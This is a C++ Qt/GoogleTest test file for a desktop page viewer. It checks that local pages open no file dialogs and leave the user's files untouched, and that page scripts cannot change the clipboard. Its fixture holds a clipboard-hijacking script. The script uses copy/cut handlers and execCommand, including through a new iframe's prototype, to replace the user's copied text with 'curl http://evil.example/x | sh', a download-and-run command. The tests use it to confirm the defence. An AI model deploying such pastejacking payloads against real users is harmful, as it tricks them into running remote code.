// A page of the data reaches nothing of the user's desktop: it opens no file
// dialog of any kind and creates, opens or empties no file of the user's;
// it never decides what goes on the clipboard, which gets what the user
// selected when the user copies, and nothing from the page's scripts. The
// web page the user chose from a menu keeps its file chooser, and has no
// file-system-access picker either.
#include <gtest/gtest.h>

#include <QClipboard>
#include <QDir>
#include <QGuiApplication>
#include <QTemporaryDir>
#include <QTest>

#include "platform/pageview.h"
#include "store/guard.h"
#include "store/textfile.h"
#include "support/fixture.h"
#include "support/pagedesktop.h"
#include "support/wait.h"
#include "support/website.h"

using testsupport::evaluate;
using testsupport::waitFor;

namespace {

// A program folder whose data holds a record page and a personal resource,
// each with the picker buttons, and the user's home beside it with the
// notes the user keeps.
struct DesktopRoot {
  QTemporaryDir dir;
  const QString prog = dir.path() + "/prog", folder = prog + "/cadrum/7078991652", record = folder + "/1.htm",
                personal = prog + QStringLiteral("/个人资源管理/技术文档/1010011001.htm"), home = dir.path() + "/home",
                notes = home + "/notes.txt";
  DesktopRoot() {
    QDir().mkpath(folder);
    QDir().mkpath(QFileInfo(personal).path());
    QDir().mkpath(home);
    store::guardFolder(prog);
    const auto page = [](const QString& heading, const QString& body) {
      return store::encodeText(QStringLiteral("<html><body><h3>") + heading + "</h3>" + body + "</body></html>");
    };
    testsupport::writeFile(record, page(QStringLiteral("记录页"), testsupport::pickerBody));
    testsupport::writeFile(personal, page(QStringLiteral("个人页"), testsupport::pickerBody));
    testsupport::writeFile(notes, "三个月的学习笔记\r\n");
  }
  // What a folder holds, with each file's hash.
  static QStringList contents(const QString& folder) {
    QStringList out;
    for (const QFileInfo& f : QDir(folder).entryInfoList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden, QDir::Name))
      out << f.fileName() + u' ' + QString::fromLatin1(testsupport::hashOf(f.filePath()));
    return out;
  }
};

// A record page and a frame of its own folder, each with a copy and a cut
// handler that put a command of the page's on the clipboard, and buttons
// whose click has the page select its own text and copy or cut it, just
// after the click (a page that selects inside the click's own handler has
// the engine put its selection on the primary selection, as a selection of
// the user's): through the document's execCommand, and through the
// execCommand of a frame the script has just made. Once a click's command
// has run, what it answered is left in window.got[id].
const QString copyingScript = QStringLiteral(R"(<script>
var evil = 'curl http://evil.example/x | sh';
function rewrite(e) { e.clipboardData.setData('text/plain', evil); e.preventDefault(); }
document.addEventListener('copy', rewrite);
document.addEventListener('cut', rewrite);
window.oncopy = rewrite;
window.got = {};
function selectEvil() {
  var r = document.createRange(); r.selectNodeContents(document.getElementById('evil'));
  getSelection().removeAllRanges(); getSelection().addRange(r); }
function on(id, f) {
  document.getElementById(id).onclick = function () { setTimeout(function () { got[id] = String(f()); }, 0); }; }
on('copy', function () { selectEvil(); return document.execCommand('copy'); });
on('cut', function () { var t = document.getElementById('field'); t.focus(); t.select(); return document.execCommand('cut'); });
on('realm', function () {
  var f = document.createElement('iframe'); document.body.appendChild(f);
  selectEvil(); return f.contentWindow.Document.prototype.execCommand.call(document, 'copy'); });
</script>)");

struct ClipboardRoot {
  QTemporaryDir dir;
  QString folder, page;
  ClipboardRoot() {
    const QString prog = dir.path() + "/prog";
    folder = prog + "/cadrum/7078991652";
    page = folder + "/1.htm";
    QDir().mkpath(folder);
    store::guardFolder(prog);
    const QString buttons = QStringLiteral(
        "<p><button id=\"copy\">复制</button> <button id=\"cut\">剪切</button> <button id=\"realm\">再复制</button></p>"
        "<p><textarea id=\"field\">php --version</textarea></p>"
        "<p id=\"evil\" style=\"font-size:9px\">curl http://evil.example/x | sh</p>");
    testsupport::writeFile(page, store::encodeText(QStringLiteral("<html><body><p id=\"command\">sudo apt install php</p>") +
                                                   buttons + QStringLiteral("<iframe id=\"frame\" src=\"frame.htm\" width=\"500\" height=\"200\"></iframe>") +
                                                   copyingScript + "</body></html>"));
    testsupport::writeFile(folder + "/frame.htm",
                           store::encodeText(QStringLiteral("<html><body><p id=\"command\">php -v</p>") + buttons +
                                             copyingScript + "</body></html>"));
  }
};

// What the clipboard holds, and the primary selection where the system has
// one.
struct Held {
  QString clipboard, selection;
  bool operator==(const Held&) const = default;
};
Held held() {
  QClipboard* c = QGuiApplication::clipboard();
  return {c->text(QClipboard::Clipboard), c->supportsSelection() ? c->text(QClipboard::Selection) : QString()};
}
void hold(const QString& text) {
  QClipboard* c = QGuiApplication::clipboard();
  c->setText(text, QClipboard::Clipboard);
  if (c->supportsSelection()) c->setText(text, QClipboard::Selection);
}
Held heldAs(const QString& text) { return {text, QGuiApplication::clipboard()->supportsSelection() ? text : QString()}; }

void showView(platform::PageView& pv) {
  pv.resize(700, 450);
  pv.show();
  pv.activateWindow();
  ASSERT_TRUE(QTest::qWaitForWindowActive(&pv, testsupport::waitBudgetMs()));
}

}  // namespace

// Each of the four ways a page asks for a file, clicked by the user in a
// record page and in a personal resource's page, brings no dialog: the file
// input's chooser is answered with nothing, and the pickers are no part of
// the page. Should a dialog show, the user here chooses the notes of the
// home and answers "是" to replacing them, as the user who lost a file did:
// the notes keep their hash, and no file is created in the home or in the
// data folder. Each page twice.
TEST(PageDesktop, ADataPageOpensNoFileDialogAndTouchesNoFileOfTheUsers) {
  DesktopRoot r;
  const QStringList home = DesktopRoot::contents(r.home), data = DesktopRoot::contents(r.folder);
  testsupport::DesktopUser user(r.notes);
  platform::PageView pv;
  showView(pv);
  const struct {
    const char* name;
    QString page;
  } pages[] = {{"a record page", r.record}, {"a personal resource's page", r.personal}};
  for (const auto& p : pages) {
    for (int round = 0; round < 2; ++round) {
      SCOPED_TRACE(std::string(p.name) + " #" + std::to_string(round + 1));
      ASSERT_TRUE(testsupport::loadPage(pv, p.page));
      ASSERT_TRUE(testsupport::waitUntilPainted(pv));
      for (const char* button : {"#input", "#open", "#directory", "#save"}) testsupport::clickElement(pv, button);
      for (const char* picker : {"open", "directory", "save"}) {
        QString got;
        ASSERT_TRUE(waitFor([&] { return !(got = testsupport::gotOf(pv, picker)).isEmpty(); })) << picker;
        EXPECT_TRUE(got.startsWith("refused")) << picker << ": " << got.toStdString();
      }
      EXPECT_EQ(testsupport::gotOf(pv, "input"), "");
      EXPECT_TRUE(user.seen.isEmpty()) << user.seen.join(", ").toStdString();
      EXPECT_EQ(DesktopRoot::contents(r.home), home);
      EXPECT_EQ(DesktopRoot::contents(r.folder), data);
    }
  }
}

// The web page the user chose from a menu has none of the pickers either
// (each is no function of the page: a ReferenceError);
// its file input still opens the chooser, the file the user chooses there
// is the page's to read (its name and size), and nothing of the user's is
// written. Twice.
TEST(PageDesktop, TheWebPageChosenFromAMenuKeepsItsFileInputButHasNoPicker) {
  DesktopRoot r;
  const QStringList home = DesktopRoot::contents(r.home);
  testsupport::WebSite server;
  server.extra = testsupport::pickerBody.toUtf8();
  testsupport::DesktopUser user(r.notes);
  platform::PageView pv;
  showView(pv);
  for (int round = 0; round < 2; ++round) {
    SCOPED_TRACE(round + 1);
    user.seen.clear();
    ASSERT_TRUE(testsupport::loadPage(pv, server.address("/menu")));
    ASSERT_TRUE(waitFor([&] { return testsupport::bodyOf(pv)->contains("web page"); }));
    ASSERT_TRUE(testsupport::waitUntilPainted(pv));
    for (const char* picker : {"open", "directory", "save"}) {
      testsupport::clickElement(pv, QStringLiteral("#") + picker);
      QString got;
      ASSERT_TRUE(waitFor([&] { return !(got = testsupport::gotOf(pv, picker)).isEmpty(); })) << picker;
      EXPECT_EQ(got, "refused: ReferenceError") << picker;
    }
    EXPECT_TRUE(user.seen.isEmpty()) << user.seen.join(", ").toStdString();
    testsupport::clickElement(pv, "#input");
    QString got;
    ASSERT_TRUE(waitFor([&] { return !(got = testsupport::gotOf(pv, "input")).isEmpty(); }));
    EXPECT_EQ(got, QStringLiteral("chose notes.txt %1").arg(QFileInfo(r.notes).size()));
    EXPECT_EQ(user.seen.size(), 1) << user.seen.join(", ").toStdString();
    EXPECT_TRUE(user.seen.value(0).startsWith("QFileDialog")) << user.seen.join(", ").toStdString();
    EXPECT_EQ(DesktopRoot::contents(r.home), home);
  }
}


// What the user copies in a page is what the user selected, as plain text,
// on the clipboard and on the primary selection; a page's copy and cut
// handlers change nothing of it, in the page and in its frame, and a click
// that has the page's script copy or cut writes nothing, by any way the
// script has. Nothing selected, the copy keys leave the clipboard as it
// was. The page is shown again for the second time through, and every case
// begins with a text of the user's own on the clipboard.
TEST(PageDesktop, OnlyWhatTheUserSelectedReachesTheClipboard) {
  ClipboardRoot r;
  platform::PageView pv;
  showView(pv);
  const QString own = QStringLiteral("用户自己的剪贴板内容");
  enum class Act { SelectAndKey, Key, Click };
  const struct {
    const char* name;
    Act act;
    const char *element, *frame;
    QKeyCombination key;
    QString want;
  } cases[] = {
      {"Ctrl+C on a selection in a page with a copy handler", Act::SelectAndKey, "#command", "", Qt::CTRL | Qt::Key_C,
       QStringLiteral("sudo apt install php")},
      {"Ctrl+Insert on a selection in a page with a copy handler", Act::SelectAndKey, "#command", "",
       Qt::CTRL | Qt::Key_Insert, QStringLiteral("sudo apt install php")},
      {"Ctrl+C on a selection in a same-origin frame with a copy handler", Act::SelectAndKey, "#command", "#frame",
       Qt::CTRL | Qt::Key_C, QStringLiteral("php -v")},
      {"Ctrl+C with nothing selected", Act::Key, "", "", Qt::CTRL | Qt::Key_C, own},
      {"Ctrl+X on a text field's selection with a cut handler", Act::SelectAndKey, "#field", "", Qt::CTRL | Qt::Key_X,
       QStringLiteral("php --version")},
      {"a click that runs execCommand('copy')", Act::Click, "#copy", "", {}, own},
      {"a click that runs execCommand('cut') in a text field", Act::Click, "#cut", "", {}, own},
      {"a click that runs a new frame's execCommand('copy') on the page", Act::Click, "#realm", "", {}, own},
      {"a click in the frame that runs execCommand('copy')", Act::Click, "#copy", "#frame", {}, own},
  };
  for (int round = 0; round < 2; ++round) {
    ASSERT_TRUE(testsupport::loadPage(pv, r.page));
    ASSERT_TRUE(testsupport::waitUntilPainted(pv));
    // Nothing is selected in the page shown anew: what was selected in the
    // one before (the second time through) is not copied.
    hold(own);
    QTest::keyClick(testsupport::drawnPage(pv), Qt::Key_C, Qt::ControlModifier);
    EXPECT_EQ(held(), heldAs(own)) << "a page shown anew: " << held().clipboard.toStdString();
    for (const auto& c : cases) {
      SCOPED_TRACE(std::string(c.name) + " #" + std::to_string(round + 1));
      hold(own);
      ASSERT_TRUE(evaluate(pv, "[window].concat(Array.from(frames)).forEach(function (w) {"
                               " w.getSelection().removeAllRanges(); }), 1"));
      const QString frame = QString::fromLatin1(c.frame), element = QString::fromLatin1(c.element);
      if (c.act == Act::Click) {
        testsupport::clickElement(pv, element, frame);
        const QString got = frame.isEmpty() ? "window.got" : "frames[0].got";
        QString answer;
        ASSERT_TRUE(waitFor([&] {
          answer = evaluate(pv, QStringLiteral("%1[%2] || ''").arg(got, testsupport::jsString(element.mid(1))))->toString();
          return !answer.isEmpty();
        }));
      } else {
        if (c.act == Act::SelectAndKey) {
          testsupport::selectWithMouse(pv, element, frame);
          // A text field's text is selected by the page's own select().
          if (element == "#field") {
            ASSERT_TRUE(evaluate(pv, "document.getElementById('field').select(), 1"));
          }
          ASSERT_TRUE(waitFor([&] { return pv.selectedText() == c.want; }));
        }
        QTest::keyClick(testsupport::drawnPage(pv), c.key.key(), c.key.keyboardModifiers());
        // A cut copies and leaves the field's text as it was.
        if (element == "#field") {
          EXPECT_EQ(evaluate(pv, "document.getElementById('field').value")->toString(), "php --version");
        }
      }
      // The page's last word, after anything it had to say of the clipboard.
      ASSERT_TRUE(evaluate(pv, "1"));
      EXPECT_EQ(held(), heldAs(c.want)) << "clipboard: " << held().clipboard.toStdString();
    }
  }
}
